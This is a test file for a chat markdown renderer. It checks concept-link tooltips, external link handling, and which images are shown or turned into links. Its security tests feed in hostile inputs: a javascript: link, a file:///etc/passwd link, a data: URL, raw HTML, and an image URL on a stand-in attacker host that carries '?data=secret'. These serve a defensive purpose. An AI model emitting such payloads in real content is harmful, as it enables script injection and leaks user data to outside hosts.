/*
 * Renders markdown through ChatMarkdownText and checks what each target turns into: a concept link
 * with a tooltip, a link handed to the system browser, an image, or plain text. Concepts come from
 * two places, the platform, to which the first group adds the extension Dash, and a registry given
 * through ChatSourcesContext, which holds Glide. Clicks on outside links end in the array opened,
 * filled by a spy on Window.openExternalURL and emptied before each test.
 */
import '@test/core/testTz.ts';
import { fireEvent, render, screen } from '@testing-library/react';
import { vi } from 'vitest';
import Window from '@ui/core/Window.ts';
import { getHelpLink } from '@ui/core/utils/getHelpLink.ts';
import { getEndpointSettings } from '@ui/core/EndpointConfiguration.ts';
import { ChatSourcesContext, noChatSources, type RegistryExtensionHeader } from '../ChatSourcesContext.ts';
import { ChatMarkdownText } from './ChatMarkdownText.tsx';

/**
 * Glide is only in this registry and is not added to the platform, which is why its tooltip offers
 * to install it. Its full names differ from its names, so the tests can tell which of the two is
 * shown.
 */
const registry: Record<string, RegistryExtensionHeader> = {
  Glide: {
    name: 'Glide',
    fullName: 'Glide moves',
    shortDescription: 'Smooth moves.',
    previewIconUrl: '',
    helpPath: '/extensions/glide',
    eventsBasedBehaviors: [{ name: 'Glider', fullName: 'Glider', description: 'Glides.', eventsFunctions: [{ name: 'GlideTo', fullName: 'Glide to', description: 'Glides to a point.' }] }],
  },
};

const show = (source: string) =>
  render(
    <ChatSourcesContext.Provider value={{ ...noChatSources, extensionShortHeadersByName: registry }}>
      <ChatMarkdownText source={source} />
    </ChatSourcesContext.Provider>
  );

/**
 * Hovers over the element with this text and waits for the tooltip, which is not there at once;
 * hence findByRole, which retries, and not getByRole.
 */
const tooltipOf = async (name: string) => {
  fireEvent.mouseOver(screen.getByText(name));
  return (await screen.findByRole('tooltip')).textContent;
};

let opened: string[];
beforeEach(() => {
  opened = [];
  // Replaces the real call, so that no browser opens and the tests can compare the exact
  // addresses.
  vi.spyOn(Window, 'openExternalURL').mockImplementation((url) => void opened.push(url));
});
afterEach(() => vi.restoreAllMocks());

describe('concept links', () => {
  // Dash makes the "already installed" case possible. It is removed after the group, since the
  // platform reached through get() outlives a single test and would still list it.
  beforeAll(() => {
    const extension = new tz.PlatformExtension();
    extension.setExtensionInformation('Dash', 'Dash moves', 'Quick moves.', 'Tester', 'MIT');
    tz.JsPlatform.get().addNewExtension(extension);
    extension.delete();
  });
  afterAll(() => tz.JsPlatform.get().removeExtension('Dash'));

  test.each([
    ['[Dash](extension:Dash)', 'Dash moves', 'It is already installed/available in the project.'],
    ['[Glide](extension:Glide)', 'Glide moves', 'You can install it from the Project Manager.'],
  ])('%s', async (source, name, availability) => {
    show(source);
    const tooltip = await tooltipOf(name);
    expect(tooltip).toContain('This is an extension.');
    expect(tooltip).toContain(availability);
  });

  test('an action of a registry behavior names its behavior and extension in plain concept links', async () => {
    // The target joins the names of the extension, the behavior and the function with "::". The
    // link shows the registry's full name "Glide to" in place of the written "glide".
    const { container } = show('Use [glide](action:Glide::Glider::GlideTo).');
    const tooltip = await tooltipOf('Glide to');
    // The dot does not match a line break, so the pattern wants the kind, the owner and the
    // description in this order within one line of text.
    expect(tooltip).toMatch(/This is an action\..*It is part of behavior Glider from extension Glide moves\..*Glides to a point\./);
    fireEvent.click(screen.getByText('Glide to'));
    // The function and its behavior have no help path in the registry, so the address expected is
    // that of the extension.
    expect(opened).toEqual([getHelpLink('/extensions/glide')]);
    expect(container.querySelectorAll('.tz-concept-link')).toHaveLength(1);
  });

  test('an unknown object type stays plain text; a known one inside a code block is a concept link', () => {
    // Two rules in one text: a concept that cannot be found keeps its written label without an
    // anchor, and a link inside a fenced block is still made a link. There the concept's own name
    // "Sprite" replaces the label "the sprite", and the text around it, with its final line break,
    // is kept.
    const { container } = show('[Ghost](object_type:Nope::Ghost)\n\n```\nadd [the sprite](object_type:Sprite) here\n```');
    expect(screen.getByText('Ghost').closest('a')).toBeNull();
    const code = container.querySelector('pre code')!;
    expect(code.textContent).toBe('add Sprite here\n');
    expect(code.querySelector('[data-concept-kind="Object"]')).toBeTruthy();
  });

  // Only blocks pass through renderCodeWithLinks; inline code is drawn by the code component,
  // which leaves its children alone.
  test('inline code keeps the link as written', () => {
    const { container } = show('`[x](object_type:Sprite)`');
    expect(container.querySelector('code')?.textContent).toBe('[x](object_type:Sprite)');
  });
});

describe('links and images of outside text', () => {
  // The documentation target is the one whose address changes: its prefix becomes "/" before
  // getHelpLink is called. Web and mail addresses are expected exactly as written.
  test.each([
    ['[docs](/tessarin5/objects/sprite)', 'docs', getHelpLink('/objects/sprite')],
    ['[site](https://example.com/a)', 'site', 'https://example.com/a'],
    ['[mail](mailto:someone@example.com)', 'mail', 'mailto:someone@example.com'],
  ])('%s opens in the system browser', (source, text, address) => {
    show(source);
    fireEvent.click(screen.getByText(text));
    expect(opened).toEqual([address]);
  });

  // keepChatAddress is expected to turn each of these targets into an empty string, for which
  // renderLink draws a span, so the label stays and no anchor exists.
  test.each(['[run](javascript:alert(1))', '[file](file:///etc/passwd)', '[data](data:text/html,hi)', '[rel](relative/page)'])('%s is plain text', (source) => {
    const { container } = show(source);
    expect(container.querySelector('a')).toBeNull();
  });

  test('raw HTML is not rendered', () => {
    const { container } = show('<img src="https://evil.example/x.png"> <b>bold</b>');
    expect(container.querySelector('img, b')).toBeNull();
  });

  test('an image shows from the maker’s hosts; from elsewhere it is a link the user clicks', () => {
    // Built from the endpoint settings, so the test follows whatever host is configured.
    const makerImage = `${getEndpointSettings().sharedHosts.resourcesHost}/a.png`;
    const { container } = show(`![ok](${makerImage}) ![leak](https://evil.example/x.png?data=secret)`);
    // Exactly one img may exist: the mere presence of a second one would already request its
    // address. The other image has to appear as a link labelled with its alt text, and its address
    // is opened only by the click.
    expect([...container.querySelectorAll('img')].map((image) => image.getAttribute('src'))).toEqual([makerImage]);
    fireEvent.click(screen.getByText('leak'));
    expect(opened).toEqual(['https://evil.example/x.png?data=secret']);
  });
});
